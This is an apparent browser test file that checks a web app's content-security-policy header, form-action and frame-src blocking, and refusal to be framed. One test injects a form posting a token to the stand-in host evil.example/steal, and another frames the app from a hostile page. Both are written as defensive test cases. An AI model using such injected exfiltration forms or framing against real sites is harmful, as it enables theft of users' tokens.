// The content policy in the browser: the header the server sends, a form or frame put into a page by
// an attacker, and the app framed by a hostile page.
import { afterAll, afterEach, beforeEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { baseURL, closeBrowser, hashPath, phonePage, resetServer, waitForApp, type PhonePage } from './browser'

let p: PhonePage | undefined
beforeEach(resetServer)
afterEach(async () => {
  await p?.context.close()
  p = undefined
})
afterAll(closeBrowser)

/** A page of the app whose refusals by the policy are collected, and whose outside requests are answered here and counted. */
async function watchedApp(): Promise<{ page: Page; violations: () => Promise<string[]>; outside: string[] }> {
  p = await phonePage()
  const outside: string[] = []
  await p.context.route(/^https:\/\/[^/]*\.example\//, (route) => {
    outside.push(`${route.request().method()} ${route.request().url()}`)
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' })
  })
  await p.context.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      const w = window as unknown as { __violations?: string[] }
      ;(w.__violations ??= []).push(`${e.effectiveDirective} ${e.blockedURI}`)
    })
  })
  await p.page.goto('/#/pages/index/index')
  await waitForApp(p.page)
  const page = p.page
  return { page, outside, violations: () => page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []) }
}

describe('content policy', () => {
  it('is sent as a header with the app, the same as the meta policy, with frame-ancestors, no sniffing and no referrer', async () => {
    const reply = await fetch(`${baseURL()}/`)
    const header = reply.headers.get('content-security-policy') ?? ''
    const html = await reply.text()
    const meta = (/<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? 'none').replace(/&#39;/g, "'")
    expect(header).toBe(`${meta}; frame-ancestors 'none'`)
    expect(header).toContain("form-action 'none'")
    const frames = /frame-src ([^;]+)/.exec(header)![1].split(' ')
    expect(frames.filter((f) => /^[a-z]+:$/.test(f) || f.includes('['))).toEqual([])
    expect(reply.headers.get('x-content-type-options')).toBe('nosniff')
    expect(reply.headers.get('referrer-policy')).toBe('no-referrer')
  })

  it('keeps an inserted form from submitting and an unlisted frame from loading', async () => {
    const { page, violations, outside } = await watchedApp()
    const before = await hashPath(page)
    await page.evaluate(() => {
      const form = document.createElement('form')
      form.action = 'https://evil.example/steal'
      form.method = 'POST'
      form.innerHTML = '<input name="token" value="x"><button type="submit">go</button>'
      document.body.appendChild(form)
      form.querySelector('button')!.click()
      const frame = document.createElement('iframe')
      frame.src = 'https://unlisted.example/page'
      document.body.appendChild(frame)
    })
    await expect.poll(violations).toEqual(expect.arrayContaining(['form-action https://evil.example/steal', 'frame-src https://unlisted.example']))
    await page.waitForTimeout(300)
    expect(page.url().startsWith(baseURL())).toBe(true)
    expect(await hashPath(page)).toBe(before)
    expect(outside).toEqual([])
  })

  it('is not drawn inside a hostile page', async () => {
    p = await phonePage()
    await p.context.route('https://hostile.example/', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: `<iframe src="${baseURL()}/#/pages/users/wallet/index"></iframe>` }))
    await p.page.goto('https://hostile.example/')
    await p.page.waitForTimeout(1000)
    const framed = p.page.frames().filter((f) => f !== p!.page.mainFrame())
    expect(framed).toHaveLength(1)
    // the refused frame holds the browser's error page, never the app
    expect(await framed[0].evaluate(() => document.getElementById('app') !== null).catch(() => false)).toBe(false)
  })
})
